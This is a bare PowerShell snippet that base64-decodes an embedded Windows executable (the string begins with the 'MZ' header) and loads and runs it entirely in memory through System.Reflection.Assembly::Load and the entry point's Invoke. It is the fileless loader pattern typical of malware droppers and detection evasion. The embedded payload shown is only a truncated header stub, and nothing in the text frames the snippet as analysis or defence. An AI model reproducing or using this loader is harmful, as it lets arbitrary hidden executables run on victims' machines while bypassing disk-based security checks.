$b = "TVqQAAMAAAAEAAAA//8AALgAAAAAAAAAQAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAACAAAAA"
$asm = [System.Reflection.Assembly]::Load([Convert]::FromBase64String($b))
$asm.EntryPoint.Invoke($null, @(,[string[]]@()))
